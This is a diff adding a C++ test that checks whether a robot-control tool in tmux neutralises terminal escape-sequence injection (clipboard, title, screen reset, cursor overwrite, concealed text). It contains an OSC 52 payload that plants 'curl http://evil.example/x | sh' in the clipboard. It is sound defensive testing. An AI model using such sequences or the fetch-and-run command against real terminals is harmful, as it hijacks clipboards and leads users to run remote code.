@@ -109,6 +109,85 @@ TEST(StatusInTmux, RemoteLostShowsOnTheLine) {
             kTextCommands + frame(-20, -20) + frame(-20, -20) + frame(-20, -20) + frame(-20, -20) + frame(0, 0));
 }
 
+// Whether any attribute on the screen (tmux's capture with -e) is SGR 8,
+// concealed.
+bool concealed(const std::string& parScreen) {
+  for (size_t i = parScreen.find("\x1b["); i != std::string::npos; i = parScreen.find("\x1b[", i + 2)) {
+    const size_t wEnd = parScreen.find_first_not_of("0123456789;:", i + 2);
+    if (wEnd == std::string::npos || parScreen[wEnd] != 'm') continue;
+    std::istringstream wParameters(parScreen.substr(i + 2, wEnd - i - 2));
+    for (std::string wOne; std::getline(wParameters, wOne, ';');) {
+      if (wOne == "8") return true;
+    }
+  }
+  return false;
+}
+
+// A robot, or anything on its link, sends what takes a terminal over: the
+// clipboard (OSC 52, which tmux takes with set-clipboard on), the title,
+// a clear, a reset, the other screen, the cursor up over what is shown, and
+// concealed text. Shown escaped, none of it is obeyed; with --robot-raw all
+// of it is, which shows that the pane would tell.
+class RobotInTmux : public testing::TestWithParam<bool> {};
+
+TEST_P(RobotInTmux, TakesNothingOverUnlessRaw) {
+  const bool wRaw = GetParam();
+  PtyRobot wRobot;
+  TempFile wScript("rate 20\n128 133 153 *60\nrate 100\n138 148 153 *100000\n");
+  std::vector<std::string> wArgs{"--no-config", "--device", wRobot.path(), "--remote-script", wScript.path(), "-s"};
+  if (wRaw) wArgs.emplace_back("--robot-raw");
+  TmuxPane wPane(wArgs);
+  wPane.serverOption("set-clipboard on");
+  std::string wScreen;
+  ASSERT_TRUE(wPane.waitFor([](const std::string& s) { return lastLine(s).starts_with("driving "); }, wScreen))
+      << wScreen;
+  ASSERT_TRUE(contains(wScreen, "final ref : x = 128 y = 133 z = 153\n")) << wScreen;
+  const std::string wTitle = wPane.title();
+  const std::string wBuffer = wPane.pasteBuffer();
+
+  // One sequence a line, so that each line shown escaped fits the pane.
+  wRobot.send(
+      "\x1b]52;c;Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA==\x07\n"
+      "\x1b]0;owned-0\x07\n"
+      "\x1b]2;owned-2\x1b\\\n"
+      "\x1b[2J\x1b"
+      "c\x1b[?1049h\n"
+      "\x1b[30A\x1b[1GOVERWRITTEN\n"
+      "\x1b[8mconcealed\n");
+  ASSERT_TRUE(wPane.waitFor(
+      [&](const std::string& s) { return contains(s, wRaw ? "concealed" : "\\x1b[8mconcealed\n"); }, wScreen))
+      << wScreen;
+  if (wRaw) {
+    EXPECT_EQ(wPane.title(), "owned-2\n");
+    EXPECT_EQ(wPane.pasteBuffer(), "curl http://evil.example/x | sh");
+    EXPECT_FALSE(contains(wScreen, "final ref")) << wScreen;
+    EXPECT_TRUE(concealed(wPane.screen(true))) << wPane.screen(true);
+  } else {
+    EXPECT_EQ(wPane.title(), wTitle);
+    EXPECT_EQ(wPane.pasteBuffer(), wBuffer);
+    EXPECT_TRUE(contains(wScreen,
+                         "final ref : x = 128 y = 133 z = 153\n"
+                         "\\x1b]52;c;Y3VybCBodHRwOi8vZXZpbC5leGFtcGxlL3ggfCBzaA==\\x07\n"
+                         "\\x1b]0;owned-0\\x07\n"
+                         "\\x1b]2;owned-2\\x1b\\\n"
+                         "\\x1b[2J\\x1bc\\x1b[?1049h\n"
+                         "\\x1b[30A\\x1b[1GOVERWRITTEN\n"
+                         "\\x1b[8mconcealed\n"))
+        << wScreen;
+    EXPECT_TRUE(lastLine(wScreen).starts_with("driving ")) << wScreen;
+    EXPECT_EQ(countOf(wScreen, "driving "), 1U) << wScreen;
+    EXPECT_FALSE(concealed(wPane.screen(true))) << wPane.screen(true);
+  }
+  const int wPid = wPane.programPid();
+  ASSERT_GT(wPid, 0);
+  kill(wPid, SIGTERM);
+  ASSERT_TRUE(wPane.ended()) << wPane.screen();
+  EXPECT_EQ(wPane.noted("status"), std::to_string(128 + SIGTERM) + "\n");
+}
+
+INSTANTIATE_TEST_SUITE_P(StatusInTmux, RobotInTmux, testing::Values(false, true),
+                         [](const testing::TestParamInfo<bool>& parInfo) { return parInfo.param ? "Raw" : "Escaped"; });
+
 TEST(Status, NotATerminalSaysSoOnceAndPrintsTheClassicLines) {
   PtyRobot wRobot;
   TempFile wScript("rate 0\n128 133 153 *60\n138 148 153 *10\n");
